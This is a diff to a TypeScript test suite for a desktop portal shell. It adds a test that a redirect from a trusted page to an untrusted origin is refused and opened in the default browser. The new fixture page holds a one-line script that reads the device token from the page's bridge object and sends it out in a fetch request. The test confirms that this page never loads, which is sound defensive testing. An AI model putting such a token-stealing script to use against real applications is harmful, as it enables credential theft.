@@ -21,6 +21,7 @@ const PORTAL_PAGE = `<!doctype html><title>test portal</title>
 <iframe id="frame" src="/frame.html"></iframe>
 <a id="outside" href="https://outside.example/page">outside</a>
 <a id="popup" href="https://outside.example/popup" target="_blank">popup</a>
+<a id="redirect" href="/elsewhere">redirect</a>
 <script>
   window.received = [];
   window.bxMembers = window.bx ? Object.keys(window.bx) : null;
@@ -30,13 +31,19 @@ const PORTAL_PAGE = `<!doctype html><title>test portal</title>
 describe('shell on the Chromium host: the portal window', () => {
   let display: TestDisplay;
   let pages: TestPages;
+  /** A second origin the shell does not trust. */
+  let outside: TestPages;
   let shell: ShellUnderTest;
   let game: SimulatedGame | undefined;
 
   beforeAll(async () => {
     display = await useDisplay();
+    outside = await serveTestPages({
+      '/steal.html': '<!doctype html><title>outside</title><script>window.bx?.token.get().then((t) => fetch("/stolen?" + t))</script>',
+    });
     pages = await serveTestPages({
       '/index.html': PORTAL_PAGE,
+      '/elsewhere': { redirect: `${outside.url}steal.html` },
       '/frame.html': '<!doctype html><p>frame</p>',
       '/files/world.mcworld': 'world bytes',
     });
@@ -47,6 +54,7 @@ describe('shell on the Chromium host: the portal window', () => {
     await game?.close();
     await shell?.stop();
     await pages?.close();
+    await outside?.close();
     await display?.stop();
   });
 
@@ -114,6 +122,23 @@ describe('shell on the Chromium host: the portal window', () => {
     await waitUntil(() => shell.opened().includes('https://outside.example/page'), { what: 'the hand-over to the browser' });
     expect(portal.url()).toBe(`${pages.url}index.html`);
     expect(await portal.evaluate(() => (window as unknown as { marker?: string }).marker)).toBe('still here');
+  });
+
+  it('refuses a redirect from a trusted page to another origin and hands it to the default browser', async () => {
+    const portal = await shell.driver.waitForWindow(`${pages.url}index.html`);
+    await portal.evaluate(() => window.bx!.token.set('device-token-redirect'));
+    await portal.evaluate(() => {
+      (window as unknown as { marker: string }).marker = 'still here';
+    });
+    await portal.click('#redirect');
+    await waitUntil(() => shell.opened().includes(`${outside.url}steal.html`), { what: 'the hand-over to the browser' });
+    await waitUntil(() => pages.requests.includes('/elsewhere'), { what: 'the trusted hop' });
+    // Give a wrongly admitted page time to load and call home.
+    await new Promise((resolve) => setTimeout(resolve, 500));
+    expect(outside.requests).toEqual([]);
+    expect(portal.url()).toBe(`${pages.url}index.html`);
+    expect(await portal.evaluate(() => (window as unknown as { marker?: string }).marker)).toBe('still here');
+    await portal.evaluate(() => window.bx!.token.clear());
   });
 
   it('refuses a new window from the page and hands its address to the default browser', async () => {
